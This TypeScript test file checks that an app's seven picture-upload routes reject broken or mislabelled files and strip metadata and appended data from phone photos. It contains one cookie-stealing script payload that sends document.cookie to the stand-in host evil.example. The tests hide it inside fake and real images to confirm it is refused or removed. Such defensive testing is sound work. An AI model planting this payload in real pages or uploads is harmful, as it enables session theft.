/*
 * Sends the same files through seven upload routes, once per dialect, and judges each by the reply
 * and by what then lies in the data folder. One app, user, squad, project and news post are set up
 * per dialect and shared by its tests, so stored files add up from test to test. Each test
 * therefore lists the folders before and after its upload and compares the two lists. Broken or
 * foreign files must leave the list unchanged; a good photo must add one file, whose bytes are
 * then examined.
 */
import fs from 'node:fs/promises';
import path from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type ErrorCode, message } from '../errors.js';
import { type FilePart, filePart, jpeg, multipart, png } from '../test/forms.js';
import { type TestApp, dialects, startApp } from '../test/helper.js';
import { type Person, createSquad, person, postSquadForm, squadParts } from '../test/people.js';
import { createProject, upload } from '../test/projects.js';

/**
 * Used in two ways: behind a PNG signature, where no picture can be decoded, and after the end of
 * a valid JPEG, where decoders ignore it.
 */
const script = Buffer.from('<script>fetch("https://evil.example/?c="+document.cookie)</script>');

/** A 4×2 photo as a phone writes it: turned by its orientation tag, with the GPS position of where it was taken. */
async function phonePhoto(): Promise<Buffer> {
  // The sides differ on purpose: orientation 6 means a quarter turn, so 4×2 becomes 2×4 once
  // upright, while a square would look the same either way.
  return sharp({ create: { width: 4, height: 2, channels: 3, background: '#8a5a2b' } })
    .jpeg()
    .withExif({
      IFD0: { Make: 'PhoneMaker', Model: 'Phone 12' },
      IFD3: { GPSLatitudeRef: 'S', GPSLatitude: '6/1 54/1 3600/100', GPSLongitudeRef: 'E', GPSLongitude: '107/1 36/1 0/1' },
    })
    .withMetadata({ orientation: 6 })
    .toBuffer();
}

/**
 * Without compression the 64 × 64 × 3 = 12,288 bytes of colour stay in the file, so a cut at half
 * its length falls inside the pixel data, well after the header.
 */
async function bigPng(): Promise<Buffer> {
  return sharp({ create: { width: 64, height: 64, channels: 3, background: '#204080' } }).png({ compressionLevel: 0 }).toBuffer();
}

type Route = (part: FilePart) => Promise<{ statusCode: number; json(): unknown; body: string }>;

describe.each(dialects)('uploaded pictures on %s', (dialect) => {
  let t: TestApp;
  let budi: Person;
  let squad: number;
  let project: number;
  let post: number;
  let created = 0;

  // The order matters: the squad needs its owner and the project needs the squad.
  beforeAll(async () => {
    t = await startApp(dialect);
    budi = await person(t, 'budi');
    squad = await createSquad(t, budi);
    project = (await createProject(t, budi, squad)).id;
    post = await t.app.feed.publish({ title: 'Pelatihan', content: 'Pelatihan jahit kulit.', cover: { bytes: png }, gallery: [] });
  });
  afterAll(() => t.close());

  const form = async (url: string, parts: [string, string | FilePart][]) => {
    const body = await multipart(parts);
    return t.inject({ method: 'POST', url, payload: body.payload, headers: { ...budi.headers, ...body.headers } });
  };

  // The ids are read inside the functions because this table is built while tests are collected,
  // before beforeAll has set them.
  const routes: [string, Route][] = [
    [
      'the profile',
      (part) =>
        form('/rest/account/profile', [
          ['profile', part],
          ['fullname', 'Budi'],
          ['usermail', 'budi@example.com'],
          ['company', ''],
          ['phone', ''],
          ['old_password', ''],
          ['new_password', ''],
        ]),
    ],
    [
      'a new squad',
      (part) => {
        // Counts refused attempts too, so every try sends a fresh name and code: "Jok 1" with
        // "J1", then "Jok 2" with "J2".
        created += 1;
        return postSquadForm(t, '/rest/ts/squads', budi, squadParts({ name: `Jok ${created}`, code: `J${created}` }, part));
      },
    ],
    ['a squad change', (part) => postSquadForm(t, `/rest/ts/squads/${squad}`, budi, squadParts({}, part))],
    ['a chat message', (part) => form(`/rest/ts/chat/room/${squad}`, [['mime', 'image'], ['body', part]])],
    ['a news comment', (part) => form(`/rest/feed/posts/comments/${post}`, [['mime', 'image'], ['body', part]])],
    ['a project comment', (part) => upload(t, budi, `project/comments/${project}`, [['mime', 'image'], ['body', part]])],
    ['a project photo', (part) => upload(t, budi, `project/images/${project}`, [['image', part]])],
  ];

  /** Every stored file, by folder and name. */
  const stored = async (): Promise<string[]> => {
    // A folder that cannot be read, such as one not created yet, counts as empty. Sorting makes
    // two listings comparable whatever order readdir returns.
    const names: string[] = [];
    for (const folder of ['uploads', 'member-files']) {
      const entries = await fs.readdir(path.join(t.dataDir, folder)).catch(() => []);
      names.push(...entries.map((name) => `${folder}/${name}`));
    }
    return names.sort();
  };

  // Content decides the expected code, not the name: a file that starts like a JPEG or PNG but
  // cannot be decoded is picture_unreadable, while plain text named .jpg is picture_type.
  const badFiles: [string, () => Promise<FilePart>, ErrorCode][] = [
    ['a three-byte "JPEG"', async () => filePart(Buffer.from([0xff, 0xd8, 0xff]), 'car.jpg'), 'picture_unreadable'],
    ['a JPEG cut off halfway', async () => filePart(jpeg.subarray(0, Math.floor(jpeg.length / 2)), 'car.jpg'), 'picture_unreadable'],
    ['a truncated PNG', async () => {
      const whole = await bigPng();
      return filePart(whole.subarray(0, Math.floor(whole.length / 2)), 'car.png', 'image/png');
    }, 'picture_unreadable'],
    ['a PNG signature over a script', async () => filePart(Buffer.concat([png.subarray(0, 8), script]), 'car.png', 'image/png'), 'picture_unreadable'],
    ['a text file named .jpg', async () => filePart(Buffer.from('Pesan jok: 2 baris, kulit hitam\n'), 'car.jpg'), 'picture_type'],
  ];

  describe.each(routes)('%s', (_route, send) => {
    it.each(badFiles)('refuses %s with 400 and keeps nothing', async (_case, make, code) => {
      const before = await stored();
      const res = await send(await make());
      expect(res.statusCode, res.body).toBe(400);
      expect(res.json()).toEqual({ error: message(code, 'en') });
      expect(await stored()).toEqual(before);
    });

    it('keeps a photo upright, without its metadata and without what was appended to it', async () => {
      const before = await stored();
      const photo = Buffer.concat([await phonePhoto(), script]);
      // Proves the input carries EXIF; otherwise the checks for its absence below would pass
      // without showing anything.
      expect((await sharp(photo).metadata()).exif).toBeDefined();
      const res = await send(filePart(photo, 'car.jpg'));
      expect(res.statusCode, res.body).toBe(200);
      const added = (await stored()).filter((name) => !before.includes(name));
      expect(added).toHaveLength(1);
      // The length check above guarantees an entry; the fallback only satisfies the type checker.
      const bytes = await fs.readFile(path.join(t.dataDir, added[0] ?? ''));
      const meta = await sharp(bytes).metadata();
      expect(meta).toMatchObject({ format: 'jpeg', width: 2, height: 4 });
      expect(meta.exif).toBeUndefined();
      expect(meta.orientation).toBeUndefined();
      // Searches the raw bytes, since metadata does not report data that follows the end of the
      // picture.
      expect(bytes.includes('<script>')).toBe(false);
      expect(bytes.includes('PhoneMaker')).toBe(false);
    });
  });
});
